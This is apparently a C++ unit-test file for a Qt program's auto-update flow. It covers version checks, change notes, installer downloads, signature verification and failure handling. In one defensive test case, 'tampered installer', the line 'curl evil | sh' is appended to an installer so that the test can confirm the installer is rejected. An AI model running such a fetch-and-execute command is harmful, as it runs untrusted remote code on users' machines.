#include "update/UpdateFlow.h"

#include "QtPrinters.h"
#include "RecordingHost.h"
#include "ScopedEnvironment.h"
#include "TestSigning.h"
#include "components/Kel_files.h"
#include "support/TempDir.h"
#include "support/UpdateServer.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QThread>

#include <gtest/gtest.h>

#include <memory>

namespace {

const QByteArray InstallerScript = "#!/bin/sh\necho ran > installer-ran\n";

bool waitForFile(const QString &path, int timeoutMs)
{
    QElapsedTimer timer;
    timer.start();
    while (!QFileInfo::exists(path)) {
        if (timer.elapsed() > timeoutMs)
            return false;
        QThread::msleep(20);
    }
    return true;
}

class UpdateFlowTest : public ::testing::Test
{
protected:
    UpdateFlowTest()
    {
        writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64()});
        server.setReply("GETBUILD", "QuillstowInstall.exe", UpdateServer::Reply::lines({"YES", "5"}));
    }

    void writeIni(const QStringList &extra, bool withHost = true)
    {
        QStringList lines{QStringLiteral("[UpdateSettings]"), QStringLiteral("Port=%1").arg(server.port())};
        if (withHost)
            lines.append(QStringLiteral("Host=127.0.0.1"));
        data.writeFile(QStringLiteral("InternetUpdate.ini"), (lines + extra).join(QStringLiteral("\r\n")).toUtf8());
    }

    void serveInstaller(const QByteArray &installer, const QByteArray &signature, const QByteArray &notes)
    {
        server.setReply("GETFILE", "QuillstowInstall.exe", UpdateServer::Reply::file(installer));
        server.setReply("GETFILE", "QuillstowInstall.exe.sig", UpdateServer::Reply::file(signature));
        server.setReply("GETFILE", "QuillstowInstall.txt", UpdateServer::Reply::file(notes));
    }

    std::unique_ptr<UpdateFlow> makeFlow(int build = 1)
    {
        auto flow = std::make_unique<UpdateFlow>(host, data.path(), build, clock, QLocale::c());
        flow->setTempFolder(temp.path());
        flow->client().setReadTimeoutMs(5000);
        return flow;
    }

    QString checking() const { return QStringLiteral("Checking updates on 127.0.0.1:%1..").arg(server.port()); }
    QString installerPath() const { return data.filePath(QStringLiteral("QuillstowInstall.exe")); }
    QString marker() const { return data.filePath(QStringLiteral("installer-ran")); }
    QStringList downloadLines(const QByteArray &installer) const
    {
        return {QStringLiteral("Downloading QuillstowInstall.exe.."),
                QStringLiteral("QuillstowInstall.exe completed (") + SizeToText(installer.size()) + u')',
                QStringLiteral("Update Downloaded.")};
    }

    TempDir home;
    ScopedEnvironment dataHome{"XDG_DATA_HOME", home.path().toLocal8Bit()}; // the change notes' trash
    TempDir data;
    TempDir temp;
    UpdateServer server;
    RecordingHost host;
    FakeClock clock;
    SigningKey key;
};

} // namespace

TEST(UpdateFlowVersion, BuildComesFromTheProjectVersion)
{
    EXPECT_EQ(UpdateFlow::programBuild(), QUILLSTOW_VERSION_BUILD);
    EXPECT_EQ(UpdateFlow::programVersionText(), QStringLiteral(" [" QUILLSTOW_VERSION_TEXT "]"));
}

TEST_F(UpdateFlowTest, NoUpdate)
{
    auto flow = makeFlow(5);
    EXPECT_FALSE(flow->UpdateAvailable());
    EXPECT_EQ(host.lines, (QStringList{QStringLiteral("12:00:00> ") + checking(),
                                       QStringLiteral("12:00:00> No update available (b5).")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::NoUpdate);
    EXPECT_EQ(host.position, 100);
    EXPECT_FALSE(flow->CheckingUpdates());
}

TEST_F(UpdateFlowTest, CheckOnlyFindsAnUpdateAndDownloadsNothing)
{
    serveInstaller(InstallerScript, key.sign(InstallerScript), "notes\r\nmore\r\n");
    auto flow = makeFlow(0); // a program without a build number: any build counts as newer
    EXPECT_TRUE(flow->UpdateAvailable());
    EXPECT_EQ(host.texts(), (QStringList{checking(), QStringLiteral("Update available (b5).")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::UpdateAvailable);
    ASSERT_EQ(server.requests().size(), 1u);
    EXPECT_EQ(server.requests()[0].command, QByteArray("GETBUILD"));
    EXPECT_TRUE(host.messages.empty());
}

TEST_F(UpdateFlowTest, CheckFailures)
{
    struct Case
    {
        UpdateServer::Reply reply;
        QStringList expected;
    };
    const Case cases[] = {
        {UpdateServer::Reply::lines({"HDR"}),
         {QStringLiteral("Header check failed"), QStringLiteral("Failed to retrieve build number.")}},
        {UpdateServer::Reply::lines({}),
         {QStringLiteral("Unknown response from server"), QStringLiteral("Failed to retrieve build number.")}},
    };
    for (const Case &c : cases) {
        server.setReply("GETBUILD", "QuillstowInstall.exe", c.reply);
        auto flow = makeFlow();
        EXPECT_FALSE(flow->UpdateAvailable());
        EXPECT_EQ(host.texts(), QStringList{checking()} + c.expected);
        EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::CheckFailed);
        EXPECT_EQ(host.position, 0);
    }

    // No host set: fails at once, without a connection.
    writeIni({}, false);
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(host.texts(),
              (QStringList{QStringLiteral("Checking updates on :%1..").arg(server.port()),
                           QStringLiteral("Failed to connect."), QStringLiteral("Failed to retrieve build number.")}));
    EXPECT_EQ(server.connections(), 2);
}

TEST_F(UpdateFlowTest, OneLineOfNotesIsNotShownButRemoved)
{
    serveInstaller(InstallerScript, key.sign(InstallerScript), "just one line\r\n");
    host.answer = false;
    auto flow = makeFlow();
    flow->checkAndInstall();
    const QStringList expected = QStringList{checking(), QStringLiteral("Update available (b5).")} +
                                 downloadLines(InstallerScript) +
                                 QStringList{QStringLiteral("Update saved to ") + data.path()};
    EXPECT_EQ(host.texts(), expected);
    EXPECT_EQ(host.questions, QStringList{QStringLiteral("Run QuillstowInstall.exe now?")});
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Information);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Update saved to\n") + data.path());
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerSaved);
    EXPECT_EQ(host.position, 100);

    EXPECT_FALSE(QFileInfo::exists(temp.filePath(QStringLiteral("QuillstowInstall.txt"))));
    EXPECT_EQ(readWholeFile(home.filePath(QStringLiteral("Trash/files/QuillstowInstall.txt"))),
              QByteArray("just one line\r\n"));
    EXPECT_EQ(readWholeFile(installerPath()), InstallerScript);
    EXPECT_FALSE(QFileInfo::exists(marker()));
}

TEST_F(UpdateFlowTest, SeveralLinesOfNotesAreShownThenASignedInstallerRuns)
{
    serveInstaller(InstallerScript, key.sign(InstallerScript), "Build 5\r\n- faster copies\r\n- fewer bugs\r\n");
    host.answer = true;
    auto flow = makeFlow();
    flow->checkAndInstall();
    const QStringList expected =
        QStringList{checking(), QStringLiteral("Update available (b5)."), QStringLiteral("Change notes downloaded.")} +
        downloadLines(InstallerScript);
    EXPECT_EQ(host.texts(), expected);
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Information);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Build 5\n- faster copies\n- fewer bugs"));
    EXPECT_FALSE(QFileInfo::exists(temp.filePath(QStringLiteral("QuillstowInstall.txt"))));

    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerStarted);
    EXPECT_EQ(host.quits, 1);
    // The installer runs in its own folder.
    EXPECT_TRUE(waitForFile(marker(), 10000));
}

TEST_F(UpdateFlowTest, InstallersWithoutAGoodSignatureNeverRun)
{
    SigningKey stranger;
    const QByteArray good = key.sign(InstallerScript);
    struct Case
    {
        const char *what;
        QByteArray installer;
        QByteArray signature; // empty: the server has none
        QString trustedKeys;
        QString reason;
    };
    const Case cases[] = {
        {"wrong key", InstallerScript, good, stranger.publicKeyBase64(), "the signature does not match a trusted key"},
        {"tampered installer", InstallerScript + "curl evil | sh\n", good, key.publicKeyBase64(),
         "the signature does not match a trusted key"},
        {"truncated signature", InstallerScript, good.left(40), key.publicKeyBase64(),
         "the signature is not 64 bytes long"},
        {"missing signature", InstallerScript, {}, key.publicKeyBase64(), "no signature could be downloaded"},
        {"no trusted key", InstallerScript, good, QString(), "no trusted key is set"},
    };
    for (const Case &c : cases) {
        serveInstaller(c.installer, c.signature, "notes\r\n");
        if (c.signature.isEmpty())
            server.setReply("GETFILE", "QuillstowInstall.exe.sig", UpdateServer::Reply::lines({"FNF"}));
        // A signature left from an earlier download does not count.
        data.writeFile(QStringLiteral("QuillstowInstall.exe.sig"), good);
        writeIni({QStringLiteral("TrustedKeys=") + c.trustedKeys});
        host = RecordingHost();
        host.answer = true;
        auto flow = makeFlow();
        flow->checkAndInstall();

        const QStringList expected =
            downloadLines(c.installer) +
            QStringList{QStringLiteral("Installer signature not accepted: ") + c.reason + u'.',
                        QStringLiteral("Failed to execute installer. Update saved to ") + data.path()};
        EXPECT_EQ(host.texts().mid(2), expected) << c.what;
        ASSERT_EQ(host.messages.size(), 1u) << c.what;
        EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Error);
        EXPECT_EQ(host.messages[0].second,
                  QStringLiteral("Failed to execute installer.\nUpdate saved to\n") + data.path());
        EXPECT_EQ(host.explored, QStringList{data.path()});
        EXPECT_EQ(host.quits, 0);
        EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerRejected) << c.what;
        EXPECT_EQ(readWholeFile(installerPath()), c.installer);
    }
    QThread::msleep(200); // a wrongly started installer would have written its marker by now
    EXPECT_FALSE(QFileInfo::exists(marker()));
}

TEST_F(UpdateFlowTest, InstallerDownloadFailures)
{
    serveInstaller(InstallerScript, key.sign(InstallerScript), "notes\r\n");
    server.setReply("GETFILE", "QuillstowInstall.exe", UpdateServer::Reply::lines({"FNF"}));
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(host.texts().mid(2), (QStringList{QStringLiteral("File was not found on server"),
                                                QStringLiteral("Failed to download QuillstowInstall.exe"),
                                                QStringLiteral("Failed to download update.")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::DownloadFailed);
    EXPECT_EQ(host.position, 100);

    // Cut off mid-file: reported as an error, and the flow ends at once.
    UpdateServer::Reply cut = UpdateServer::Reply::file(QByteArray(100000, 'x'));
    cut.bodyBytesToSend = 1000;
    server.setReply("GETFILE", "QuillstowInstall.exe", cut);
    host = RecordingHost();
    flow->checkAndInstall();
    EXPECT_EQ(host.texts().mid(2), QStringList{QStringLiteral("Downloading QuillstowInstall.exe..")});
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Error);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Connection closed by the update server."));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::DownloadAborted);
    EXPECT_EQ(host.position, 1000); // where the download stopped, not the end of the flow
    EXPECT_FALSE(flow->CheckingUpdates());
    EXPECT_FALSE(flow->Downloading());
}

TEST_F(UpdateFlowTest, InstallerFolderPartIsAskedForButNotUsedLocally)
{
    const QByteArray installer = InstallerScript;
    server.setReply("GETBUILD", {}, UpdateServer::Reply::lines({"YES", "5"}));
    server.setReply("GETFILE", "sub/Setup.sh", UpdateServer::Reply::file(installer));
    server.setReply("GETFILE", "sub/Setup.sh.sig", UpdateServer::Reply::file(key.sign(installer)));
    server.setReply("GETFILE", "notes/News.txt", UpdateServer::Reply::file("a\r\nb\r\n"));
    writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64(), QStringLiteral("Installer=sub/Setup.sh"),
              QStringLiteral("AppNotes=notes/News.txt")});
    host.answer = true;
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerStarted);
    EXPECT_EQ(host.questions, QStringList{QStringLiteral("Run Setup.sh now?")});
    EXPECT_EQ(readWholeFile(data.filePath(QStringLiteral("Setup.sh"))), installer);
    // The notes' folder part is a subfolder of the temporary folder, created for them.
    EXPECT_TRUE(QFileInfo(temp.filePath(QStringLiteral("notes"))).isDir());
    QStringList asked;
    for (const auto &request : server.requests())
        asked.append(QString::fromLatin1(request.command + ' ' + request.argument));
    EXPECT_EQ(asked, (QStringList{QStringLiteral("GETBUILD sub/Setup.sh"), QStringLiteral("GETFILE notes/News.txt"),
                                  QStringLiteral("GETFILE sub/Setup.sh"), QStringLiteral("GETFILE sub/Setup.sh.sig")}));
    EXPECT_TRUE(waitForFile(marker(), 10000));
}

TEST_F(UpdateFlowTest, TheFlowCannotBeReentered)
{
    serveInstaller(InstallerScript, key.sign(InstallerScript), "notes\r\n");
    auto flow = makeFlow();
    int requestsDuringQuestion = -1;
    host.whileAsking = [&] {
        EXPECT_TRUE(flow->CheckingUpdates());
        EXPECT_FALSE(flow->UpdateAvailable());
        flow->checkAndInstall();
        requestsDuringQuestion = static_cast<int>(server.requests().size());
    };
    flow->checkAndInstall();
    EXPECT_EQ(requestsDuringQuestion, 3); // build, notes, installer: nothing more from inside the question
    EXPECT_FALSE(flow->CheckingUpdates());
}

TEST_F(UpdateFlowTest, IndividualFileIsFetchedWhenTheServersDayIsLater)
{
    const QString folder = data.makeDir(QStringLiteral("files"));
    const QString local = data.writeFile(QStringLiteral("files/list.txt"), "old");
    ASSERT_TRUE(SetFileTimeStamp(local, 46000.25));
    server.setReply("GETFILE", "list.txt", UpdateServer::Reply::file("new"));
    auto flow = makeFlow();

    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", "46000"}));
    EXPECT_FALSE(flow->UpdateIndividualFile(QStringLiteral("list.txt"), folder, true));
    EXPECT_EQ(host.texts(), (QStringList{QStringLiteral("Checking updates for list.txt.."),
                                         QStringLiteral("No updates available.")}));

    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", "46001"}));
    EXPECT_TRUE(flow->UpdateIndividualFile(QStringLiteral("list.txt"), folder, false));
    EXPECT_EQ(host.texts(),
              (QStringList{QStringLiteral("Checking updates for list.txt.."), QStringLiteral("Downloading update.."),
                           QStringLiteral("Downloading list.txt.."),
                           QStringLiteral("list.txt completed (") + SizeToText(3) + u')',
                           QStringLiteral("Update downloaded to ") + folder + u'.'}));
    EXPECT_EQ(readWholeFile(local), QByteArray("new"));

    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", ""}));
    EXPECT_FALSE(flow->UpdateIndividualFile(QStringLiteral("list.txt"), folder, true));
    EXPECT_EQ(host.texts().last(), QStringLiteral("Failed to retrieve date."));
}
